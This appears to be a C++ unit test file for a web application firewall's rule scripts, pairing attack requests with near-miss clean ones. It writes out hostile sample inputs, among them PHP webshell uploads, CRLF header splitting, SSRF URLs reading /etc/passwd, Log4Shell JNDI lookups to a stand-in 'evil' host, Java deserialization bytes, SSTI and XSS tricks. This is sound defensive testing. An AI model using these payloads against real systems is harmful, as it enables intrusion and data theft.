// The shipped rule scripts, run through the waf.* harness on attacking and
// clean sample requests.
#include <gtest/gtest.h>

#include <functional>
#include <string>

#include "updater/rules.h"
#include "waf_harness.h"

namespace {

using zelta::harness::Request;
using zelta::harness::runRule;
using zelta::updater::RuleScript;

// One row per sample: setup edits a fresh request, blocked is the expected verdict, and detail
// must occur somewhere in the reported detail text. For rows that pass, detail is not looked at
// and stays empty.
struct Case {
  const char* rule;
  const char* what;
  std::function<void(Request&)> setup;
  bool blocked;
  const char* detail;  // a part of the detail text when blocked
};

// Takes the values as a list, so a repeated parameter is one name with several values, which the
// rows on joined and repeated parameters need.
void query(Request& r, std::string name, std::vector<std::string> values) {
  r.query.emplace_back(std::move(name), std::move(values));
}
void form(Request& r, std::string name, std::vector<std::string> values) {
  r.form.emplace_back(std::move(name), std::move(values));
}
void header(Request& r, std::string name, std::string value) {
  r.headers.push_back({std::move(name), {std::move(value)}});
}
// The content defaults to a single letter, so rows about file names need not give any; rows about
// content pass their own.
void upload(Request& r, std::string filename, std::string content = "x") {
  r.files.push_back({"file", std::move(filename), std::move(content)});
}

// An array, not a pointer, so that sizeof gives the full length. The bytes include zeros, and a
// string built from a plain C string would stop at the first of them, after two characters.
constexpr char kJavaStream[] = "\xac\xed\x00\x05sr\x00\x11java.util.HashMap";
// The 1 taken off is the zero that ends the string literal.
const std::string kJavaSerialized(kJavaStream, sizeof kJavaStream - 1);

// Rows are grouped by rule, and rows that must be blocked sit beside near misses that must pass,
// such as site.cer and a.cerx, or a.php as an upload and as a query value. Where the input is
// encoded, detail may hold the decoded text: a.&#112;hp must be reported as a.php, and the base64
// template row as {{7*7}}. A changed rule needs rows on both sides of its new border.
const Case kCases[] = {
    // 15: upload file names
    {"15", "php upload", [](Request& r) { upload(r, "shell.php"); }, true, "shell.php"},
    {"15", "upper-case extension", [](Request& r) { upload(r, "a.PhP5"); }, true, "a.PhP5"},
    {"15", "entity-encoded name", [](Request& r) { upload(r, "a.&#112;hp"); }, true, "a.php"},
    {"15", "asp upload", [](Request& r) { upload(r, "x.aspx"); }, true, "x.aspx"},
    {"15", "jsp upload", [](Request& r) { upload(r, "cmd.jsp"); }, true, "cmd.jsp"},
    {"15", "htaccess", [](Request& r) { upload(r, ".htaccess"); }, true, ".htaccess"},
    {"15", "user.ini", [](Request& r) { upload(r, ".user.ini"); }, true, ".user.ini"},
    {"15", "php.ini", [](Request& r) { upload(r, "php.ini"); }, true, "php.ini"},
    {"15", "cer as a word", [](Request& r) { upload(r, "site.cer"); }, true, "site.cer"},
    {"15", "picture", [](Request& r) { upload(r, "photo.jpg"); }, false, ""},
    {"15", "cer inside a longer word", [](Request& r) { upload(r, "a.cerx"); }, false, ""},
    {"15", "no upload, php in query", [](Request& r) { query(r, "f", {"a.php"}); }, false, ""},

    // 23: line breaks
    {"23", "CRLF in a header value",
     [](Request& r) { header(r, "x-test", "a\r\nSet-Cookie: s=1"); }, true, "header x-test"},
    {"23", "entity line feed in a header value", [](Request& r) { header(r, "x-test", "a&#10;b"); },
     true, "header x-test"},
    {"23", "line feed in a query name", [](Request& r) { query(r, "a\nb", {"1"}); }, true,
     "parameter name"},
    {"23", "line feed in a form name", [](Request& r) { form(r, "a\rb", {"1"}); }, true,
     "parameter name"},
    {"23", "header splitting in a query value",
     [](Request& r) { query(r, "next", {"/\r\nLocation: http://evil"}); }, true,
     "query parameter next"},
    {"23", "x-forwarded-for after line breaks",
     [](Request& r) { query(r, "q", {"a\n\nX-Forwarded-For : 1.1.1.1"}); }, true, "query"},
    {"23", "line break then white space and colon", [](Request& r) { query(r, "q", {"a\n\t: b"}); },
     true, "query"},
    {"23", "list values joined with a comma",
     [](Request& r) {
       // The values are checked as one joined text in which the carriage return and the line feed
       // are parted by a comma, and the header name after the line feed must still be found.
       query(r, "q", {"a\r", "\nhost:x"});
     },
     true, "query"},
    {"23", "entity-encoded splitting", [](Request& r) { query(r, "q", {"a&#13;&#10;Refresh: 0"}); },
     true, "query"},
    {"23", "multi-line text in a query value", [](Request& r) { query(r, "q", {"one\ntwo"}); },
     false, ""},
    {"23", "line break in a form value", [](Request& r) { form(r, "q", {"a\r\nhost: x"}); }, false,
     ""},
    {"23", "plain headers", [](Request& r) { header(r, "accept", "text/html"); }, false, ""},

    // 26: parameter names
    {"26", "repeated form field",
     [](Request& r) {
       // Two values under one name are enough to block, and the detail lists them joined by a
       // comma.
       form(r, "id", {"1", "2"});
     },
     true, "id=1,2"},
    {"26", "repeated query parameter",
     [](Request& r) {
       query(r, "id", {"1", "2", "3"});
     },
     true, "id=1,2,3"},
    {"26", "text after a closing bracket", [](Request& r) { query(r, "a]b", {"1"}); }, true, "a]b"},
    {"26", "text between brackets", [](Request& r) { form(r, "a[b]c[d]", {"1"}); }, true,
     "a[b]c[d]"},
    {"26", "array names", [](Request& r) { query(r, "a[b][c]", {"1"}); }, false, ""},
    {"26", "empty array name", [](Request& r) { form(r, "tags[]", {"1"}); }, false, ""},

    // 51: SSRF
    {"51", "file scheme", [](Request& r) { query(r, "url", {"file:///etc/passwd"}); }, true,
     "file:///etc/passwd"},
    {"51", "jar prefix and white space", [](Request& r) { form(r, "u", {"  jar:file://x!/a"}); },
     true, "form field u"},
    {"51", "gopher", [](Request& r) { query(r, "u", {"gopher://127.0.0.1:6379/_SET"}); }, true,
     "gopher"},
    {"51", "upper-case ldap", [](Request& r) { query(r, "u", {"LDAP://10.0.0.1/o"}); }, true,
     "LDAP"},
    {"51", "ftps with url prefix", [](Request& r) { query(r, "u", {"url:ftps://x/"}); }, true,
     "ftps"},
    {"51", "own site over ftp", [](Request& r) { query(r, "u", {"ftp://example.com/pub/a"}); },
     false, ""},
    {"51", "own domain deeper in a path",
     [](Request& r) { query(r, "u", {"file:///tmp/example.com"}); }, true, "file:///tmp"},
    {"51", "web link", [](Request& r) { query(r, "u", {"https://example.org/"}); }, false, ""},
    {"51", "scheme not at the start", [](Request& r) { query(r, "u", {"see file://x"}); }, false,
     ""},

    // 53: PHP
    {"53", "php filter stream",
     [](Request& r) { query(r, "page", {"php://filter/convert.base64-encode/resource=index"}); },
     true, "query parameter page"},
    {"53", "phar wrapper in a cookie",
     [](Request& r) {
       r.cookies.push_back({"c", "phar://a.jpg"});
     },
     true, "cookie c"},
    {"53", "expect wrapper in a header", [](Request& r) { header(r, "x-a", "expect://id"); }, true,
     "header x-a"},
    {"53", "phpinfo call", [](Request& r) { form(r, "code", {"phpinfo ( )"}); }, true, "form"},
    {"53", "serialized object",
     [](Request& r) { form(r, "d", {"O:8:\"stdClass\":1:{s:1:\"a\";}"}); }, true, "form field d"},
    {"53", "php code in an upload",
     [](Request& r) { upload(r, "a.jpg", "GIF89a<?php eval($_POST[1])"); }, true, "a.jpg"},
    {"53", "short echo tag in an upload", [](Request& r) { upload(r, "a.txt", "<?= `id` ?>"); },
     true, "a.txt"},
    {"53", "double extension", [](Request& r) { r.uri = "/up/shell.php.jpg"; }, true, "URI"},
    {"53", "xml upload", [](Request& r) { upload(r, "a.xml", "<?xml version=\"1.0\"?><a/>"); },
     false, ""},
    {"53", "plain php page", [](Request& r) { r.uri = "/index.php?x=1"; }, false, ""},
    {"53", "words about php", [](Request& r) { query(r, "q", {"php zip phar"}); }, false, ""},

    // 55: Java
    {"55", "jndi lookup", [](Request& r) { query(r, "q", {"${jndi:ldap://evil/a}"}); }, true,
     "Potential Log4j / Log4shell Attack: ${jndi:ldap://evil/a}"},
    {"55", "nested lookup in a header",
     [](Request& r) { header(r, "user-agent", "${${lower:j}ndi:rmi://e/x}"); }, true,
     "Potential Log4j / Log4shell Attack: "},
    {"55", "encoded lookup in the URI",
     [](Request& r) { r.uri = "/a?x=%24%7Bjndi%3Aldap%3A%2F%2Fe%7D"; }, true,
     "Potential Log4j / Log4shell Attack: "},
    {"55", "serialized stream in the body", [](Request& r) { r.body = kJavaSerialized; }, true,
     "Magic bytes Detected, probable java serialization Attack: "},
    {"55", "hex magic in a form value", [](Request& r) { form(r, "d", {"ACED0005737200"}); }, true,
     "Magic bytes Detected, probable java serialization Attack: ACED0005"},
    {"55", "base64 magic in a cookie",
     [](Request& r) {
       // The bytes ac ed 00 05 at the start of a stream encode to base64 text beginning with
       // rO0AB, so that prefix identifies it without decoding the rest.
       r.cookies.push_back({"s", "rO0ABXNyABE"});
     },
     true, "Magic bytes Detected, probable java serialization Attack: rO0AB"},
    {"55", "spring class loader in a value",
     [](Request& r) { query(r, "a", {"class.module.classLoader.URLs[0]=0"}); }, true,
     "Spring Framework RCE: "},
    {"55", "SpEL type reference", [](Request& r) { query(r, "a", {"T(java.lang.Runtime)"}); }, true,
     "Spring Framework RCE: "},
    {"55", "dangerous class in a cookie",
     [](Request& r) {
       r.cookies.push_back({"c", "javax.naming.InitialContext"});
     },
     true, "Potential dangerous java class: javax.naming.InitialContext"},
    {"55", "dangerous class in the body",
     [](Request& r) { r.body = "{\"@type\":\"java.lang.ProcessBuilder\"}"; }, true,
     "Potential dangerous java class: java.lang.ProcessBuilder"},
    {"55", "template expression", [](Request& r) { query(r, "name", {"{{7*7}}"}); }, true,
     "SSTI: {{7*7}}"},
    {"55", "base64 template expression", [](Request& r) { query(r, "name", {"e3s3Kjd9fQ=="}); },
     true, "SSTI: {{7*7}}"},
    {"55", "shell-style variable", [](Request& r) { query(r, "t", {"${user}"}); }, false, ""},
    {"55", "braces in text", [](Request& r) { query(r, "t", {"{a} and {b}"}); }, false, ""},

    // 57: session fixation
    {"57", "set-cookie through markup",
     [](Request& r) { form(r, "c", {"<meta http-equiv=\"Set-Cookie\" content=\"a=b\">"}); }, true,
     "http-equiv"},
    {"57", "session id without referer", [](Request& r) { query(r, "PHPSESSID", {"abc"}); }, true,
     "PHPSESSID:abc"},
    {"57", "session id from another site",
     [](Request& r) {
       form(r, "jsessionid", {"x1"});
       r.referer = "https://evil.com/page";
     },
     true, "jsessionid:x1"},
    {"57", "session id from the site itself",
     [](Request& r) {
       query(r, "session_id", {"1"});
       // No row sets the site's host, so the session rows rely on the default host of the harness
       // request.
       r.referer = "https://www.example.com/login";
     },
     false, ""},
    {"57", "session id from a subdomain of the host",
     [](Request& r) {
       query(r, "cftoken", {"1"});
       // Here a further label stands in front of the site's own host, so comparing the two names
       // for equality would wrongly block the row.
       r.referer = "http://a.www.example.com/";
     },
     false, ""},
    {"57", "referer of another scheme",
     [](Request& r) {
       query(r, "cfid", {"1"});
       // An app referer names no web page to compare, so it counts neither as missing nor as
       // another site.
       r.referer = "android-app://com.example/";
     },
     false, ""},
    {"57", "name that only contains a session name",
     [](Request& r) { query(r, "my_session_id", {"1"}); }, false, ""},

    // 69: region
    {"69", "client abroad",
     [](Request& r) {
       // The last row of this group passes with an untouched request, so the default describes a
       // client in China, and the address and location fields are overwritten here.
       r.ip = "8.8.8.8";
       r.country = "美国";
       r.province = "";
       r.city = "";
     },
     true, "限制非中国地区访问"},
    {"69", "private address",
     [](Request& r) {
       r.ip = "10.0.0.1";
       // The country is empty, not China, yet the row must pass: a private address is not a client
       // abroad.
       r.country = "";
       r.city = "内网IP";
     },
     false, ""},
    {"69", "IPv6 client",
     [](Request& r) {
       // The country equals that of the blocked row, yet a client with an IPv6 address must pass.
       r.ip = "2001:db8::1";
       r.country = "美国";
       r.city = "";
     },
     false, ""},
    {"69", "client in China", [](Request&) {}, false, ""},

    // turnstile: off until both keys are filled in
    {"turnstile", "no keys", [](Request&) {}, false, ""},
};

TEST(RuleScripts, BlockAttacksAndPassCleanRequests) {
  for (const auto& c : kCases) {
    // Looked up by rule id for each row. Empty text must stop the test, because a script that does
    // nothing would satisfy the rows that expect a pass.
    std::string script(RuleScript(c.rule));
    ASSERT_FALSE(script.empty()) << c.rule;
    // Made anew for each row so that no setup leaks into the next.
    Request r;
    c.setup(r);
    auto out = runRule(script, r);
    SCOPED_TRACE(std::string("rule ") + c.rule + ": " + c.what);
    // Checked before the verdict, because a script that stops with an error may block nothing and
    // so look like a correct pass.
    ASSERT_EQ(out.error, "");
    EXPECT_EQ(out.blocked, c.blocked) << out.detail;
    if (c.blocked) {
      EXPECT_NE(out.detail.find(c.detail), std::string::npos) << out.detail;
    }
  }
}

TEST(RuleScripts, JavaSerializedBodyMatchesTheMagicBytes) {
  Request r;
  r.body = kJavaSerialized;
  auto out = runRule(std::string(RuleScript("55")), r);
  ASSERT_EQ(out.error, "");
  EXPECT_TRUE(out.blocked);
  // The explicit length 4 keeps the zero byte; without it the expected text would end after ac ed.
  EXPECT_EQ(out.match, std::string("\xac\xed\x00\x05", 4));
}

// The detector rules hand each part of the request to the engine's detector
// at the level the rule gives for it.
TEST(RuleScripts, DetectorsSeeEachPartAtItsLevel) {
  // value is the text the detector must receive, after any decoding by the rule, and level is the
  // number passed with it. setup runs twice per row, so it must build the same request each time.
  struct DetectorCase {
    const char* rule;
    const char* detector;
    std::function<void(Request&)> setup;
    const char* value;
    int level;
  };
  // The same value under several parts shows that the level depends on the part: rule 47 uses 1
  // for forms and headers, 0 for cookies and 2 for queries. Encoded rows expect plain text, so
  // Li4vZXRj has to arrive as ../etc.
  const DetectorCase cases[] = {
      {"45", "checkSQLI", [](Request& r) { form(r, "a", {"v"}); }, "v", 3},
      {"45", "checkSQLI", [](Request& r) { query(r, "a", {"v"}); }, "v", 3},
      {"45", "checkSQLI",
       [](Request& r) {
         r.cookies.push_back({"a", "v"});
       },
       "v", 3},
      {"45", "checkSQLI", [](Request& r) { header(r, "x", "v"); }, "v", -1},
      {"47", "checkRCE", [](Request& r) { form(r, "a", {"v"}); }, "v", 1},
      {"47", "checkRCE", [](Request& r) { header(r, "x", "v"); }, "v", 1},
      {"47", "checkRCE",
       [](Request& r) {
         r.cookies.push_back({"a", "v"});
       },
       "v", 0},
      {"47", "checkRCE", [](Request& r) { query(r, "a", {"v"}); }, "v", 2},
      {"49", "checkPT", [](Request& r) { r.uri = "/v"; }, "/v", -1},
      {"49", "checkPT", [](Request& r) { upload(r, "v"); }, "v", -1},
      {"49", "checkPT", [](Request& r) { query(r, "a", {"Li4vZXRj"}); }, "../etc", -1},
      {"56", "checkXSS", [](Request& r) { r.userAgent = "v"; }, "v", -1},
      {"56", "checkXSS", [](Request& r) { r.referer = "%3Cv%3E"; }, "<v>", -1},
      {"56", "checkXSS", [](Request& r) { query(r, "a", {"PHY+"}); }, "<v>", -1},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(std::string(c.rule) + " " + c.value);
    std::string script(RuleScript(c.rule));
    // No detector hit is set, so this run must pass and serves to record which calls the script
    // makes.
    Request clean;
    c.setup(clean);
    auto pass = runRule(script, clean);
    ASSERT_EQ(pass.error, "");
    EXPECT_FALSE(pass.blocked);
    // Levels are compared only for matching calls, so without this flag a script that never calls
    // the detector would get through.
    bool seen = false;
    for (const auto& call : pass.calls)
      if (call.detector == c.detector && call.value == c.value) {
        seen = true;
        EXPECT_EQ(call.level, c.level);
      }
    EXPECT_TRUE(seen);

    Request attack;
    c.setup(attack);
    // Makes the harness detector report a hit for this value in an otherwise equal request, so a
    // block now proves that the script acts on the detector's answer.
    attack.detectorHits[c.detector] = {c.value};
    auto hit = runRule(script, attack);
    ASSERT_EQ(hit.error, "");
    EXPECT_TRUE(hit.blocked);
  }
}

TEST(RuleScripts, XssTricksWithoutTheDetector) {
  // No detector hits are set for these, so the script's own checks must block them: access to
  // window members by string, a comment inside a member access, chained constructors and a
  // prototype lookup.
  const char* attacks[] = {"top['al'+'ert'](1)", "self[\"alert\"](1)", "window/**/.alert",
                           "[].constructor.constructor('alert(1)')()", "Object.getPrototypeOf(x)"};
  for (const char* a : attacks) {
    Request r;
    query(r, "q", {a});
    auto out = runRule(std::string(RuleScript("56")), r);
    ASSERT_EQ(out.error, "");
    EXPECT_TRUE(out.blocked) << a;
  }
  Request clean;
  // Uses top and window as ordinary words, without member access, to show that the names alone do
  // not block.
  query(clean, "q", {"the top of the window"});
  EXPECT_FALSE(runRule(std::string(RuleScript("56")), clean).blocked);
}

}  // namespace
